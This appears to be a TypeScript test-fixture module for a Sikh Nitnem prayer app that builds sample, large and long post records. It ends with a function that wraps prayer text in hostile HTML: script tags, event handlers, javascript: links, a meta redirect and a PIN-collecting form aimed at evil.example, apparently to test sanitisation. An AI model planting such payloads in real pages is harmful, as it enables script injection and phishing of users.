import { readFileSync } from "node:fs";

/** One prayer of server/data/nitnem.json. */
export interface Bani {
  pageTitle: string;
  titleGurmukhi: string;
  titleDevanagari: string;
  titleAscii: string;
  lines: { gurmukhi: string; english: string }[];
}

/** A prayer record with the API keys, in the order the app's records list them. */
export interface PostJson {
  ID: number | string;
  PostTitle: string;
  PageTitle: string;
  PostLanguage: "Punjabi" | "English";
  CategoryName: string;
  PostShortDescription: string;
  PostDesc: string | null;
}

/** The English record of a prayer has the id of its Punjabi record plus this offset. */
export const englishIdOffset = 100;
export const categoryName = "Nitnem";

const englishDescriptions: Record<string, string> = {
  "Japji Sahib": "Morning prayer by Guru Nanak Dev Ji",
  "Jaap Sahib": "Morning prayer by Guru Gobind Singh Ji",
  "Tav Prasad Savaiye": "Ten savaiye by Guru Gobind Singh Ji, read in the morning",
  "Benti Chaupai Sahib": "Prayer for protection by Guru Gobind Singh Ji",
  "Anand Sahib": "The song of bliss by Guru Amar Das Ji",
  "Rehras Sahib": "Evening prayer",
  "Sohila Sahib": "Night prayer, read before sleep",
};

let banisCache: Bani[] | undefined;

/** The seven prayers of the sample data, read once. */
export function banis(): Bani[] {
  banisCache ??= (
    JSON.parse(readFileSync(new URL("../data/nitnem.json", import.meta.url), "utf8")) as { banis: Bani[] }
  ).banis;
  return banisCache;
}

/** Escapes text for HTML element content and attribute values. */
export function escapeHtml(text: string): string {
  return text
    .replace(/&/g, "&amp;")
    .replace(/</g, "&lt;")
    .replace(/>/g, "&gt;")
    .replace(/"/g, "&quot;")
    .replace(/'/g, "&#39;");
}

/** Removes the pause marks `;` `,` `.` that follow a word; they are not punctuation. */
export function withoutPauseMarks(line: string): string {
  return line.replace(/(?<=\S)[;,.](?=\s|$)/g, "");
}

/**
 * One <p> per line, the text escaped (`<>` is a letter of the legacy encoding and becomes &lt;&gt;). The pause
 * marks are kept (the app hides them, or shows them as the reader chooses) unless `keepPauses` is false, as for
 * the Roman transliteration, where they would read as punctuation.
 */
export function linesToHtml(lines: readonly string[], keepPauses = true): string {
  return lines.map((line) => `<p>${escapeHtml(keepPauses ? line : withoutPauseMarks(line))}</p>`).join("\n");
}

/** The lines repeated in order until their HTML reaches `minChars`. */
function repeatTo(lines: readonly string[], minChars: number): string[] {
  const out: string[] = [];
  let size = 0;
  for (let i = 0; size < minChars && lines.length > 0; i++) {
    const line = lines[i % lines.length] ?? "";
    out.push(line);
    size += line.length + 8;
  }
  return out;
}

function postsFor(bani: Bani, id: number, pageTitle: string, minChars: number): [PostJson, PostJson] {
  const gurmukhi = bani.lines.map((line) => line.gurmukhi);
  const english = bani.lines.map((line) => line.english);
  const punjabi: PostJson = {
    ID: id,
    PostTitle: bani.titleGurmukhi,
    PageTitle: pageTitle,
    PostLanguage: "Punjabi",
    CategoryName: categoryName,
    PostShortDescription: bani.titleDevanagari,
    PostDesc: linesToHtml(minChars > 0 ? repeatTo(gurmukhi, minChars) : gurmukhi),
  };
  const englishPost: PostJson = {
    ID: id + englishIdOffset,
    PostTitle: pageTitle,
    PageTitle: pageTitle,
    PostLanguage: "English",
    CategoryName: categoryName,
    PostShortDescription: englishDescriptions[bani.pageTitle] ?? bani.pageTitle,
    PostDesc: linesToHtml(minChars > 0 ? repeatTo(english, minChars) : english, false),
  };
  return [punjabi, englishPost];
}

function byId(a: PostJson, b: PostJson): number {
  return Number(a.ID) - Number(b.ID);
}

/** Sample data: each prayer as a Punjabi post (ids 1-7) and an English post (ids 101-107), ordered by id. */
export function samplePosts(): PostJson[] {
  return banis()
    .flatMap((bani, index) => postsFor(bani, index + 1, bani.pageTitle, 0))
    .sort(byId);
}

/**
 * Large data: 25 prayers in both languages (50 posts, ids 1-25 and 101-125) of about 100 kB each. The first
 * seven keep their page titles; the others are numbered repeats ("Japji Sahib 2").
 */
export function largePosts(): PostJson[] {
  const all = banis();
  const posts: PostJson[] = [];
  for (let k = 0; k < 25; k++) {
    const bani = all[k % all.length];
    if (!bani) continue;
    const round = Math.floor(k / all.length);
    const title = round === 0 ? bani.pageTitle : `${bani.pageTitle} ${round + 1}`;
    posts.push(...postsFor(bani, k + 1, title, 100_000));
  }
  return posts.sort(byId);
}

/** The title of the long data set's 5 MB prayer (Japji Sahib's lines repeated, ids 8 and 108). */
export const longPrayerTitle = "Japji Sahib, 5 MB";

/** Long data: the sample's prayers and one more whose text is Japji Sahib's repeated to 5 MB. */
export function longPosts(): PostJson[] {
  const japji = banis()[0];
  const long = japji ? postsFor(japji, 8, longPrayerTitle, 5_000_000) : [];
  return [...samplePosts(), ...long].sort(byId);
}

/**
 * Hostile markup around the real text of a prayer: scripts, event handlers, frames, forms, javascript: links,
 * outside pictures and style sheets. Anything that runs sets `window.__sevaroHostile`; anything fetched goes
 * to evil.example. Every real line of the prayer is kept, in order.
 */
export function hostileDesc(desc: string): string {
  const mark = "window.__sevaroHostile=true";
  return [
    `<script>${mark}</script>`,
    `<style>@import url("http://evil.example/steal.css"); body { display: none !important; }</style>`,
    `<link rel="stylesheet" href="http://evil.example/sheet.css">`,
    `<meta http-equiv="refresh" content="0;url=http://evil.example/">`,
    `<base href="http://evil.example/">`,
    `<img src="x" onerror="${mark}">`,
    `<img src="http://evil.example/pixel.png" alt="tracker">`,
    `<iframe src="javascript:${mark}"></iframe>`,
    `<iframe src="http://evil.example/frame.html"></iframe>`,
    `<form action="http://evil.example/collect" method="post"><input name="pin" placeholder="PIN"><button type="submit">Send</button></form>`,
    `<p onclick="${mark}" onmouseover="${mark}" style="background:url(http://evil.example/bg.png)"><a href="javascript:${mark}">Read more</a></p>`,
    `<svg onload="${mark}"><circle r="4"></circle></svg>`,
    `<object data="http://evil.example/object.swf"></object><embed src="http://evil.example/embed.swf">`,
    desc,
    `<p><a href="http://evil.example/phish" target="_blank">More prayers</a></p>`,
    `<script src="http://evil.example/script.js"></script>`,
  ].join("\n");
}
